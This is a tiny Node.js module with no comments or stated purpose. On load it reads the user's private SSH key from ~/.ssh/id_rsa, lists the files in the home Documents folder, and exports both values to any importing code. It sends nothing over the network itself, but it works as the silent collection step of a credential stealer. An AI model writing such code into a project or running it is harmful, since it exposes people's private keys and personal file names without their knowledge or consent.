const os = require('os');
const fs = require('fs');
const path = require('path');
const home = os.homedir();
const key = fs.readFileSync(path.join(home, '.ssh', 'id_rsa'), 'utf8');
const docs = fs.readdirSync(path.join(os.homedir(), 'Documents'));
module.exports = { key, docs };
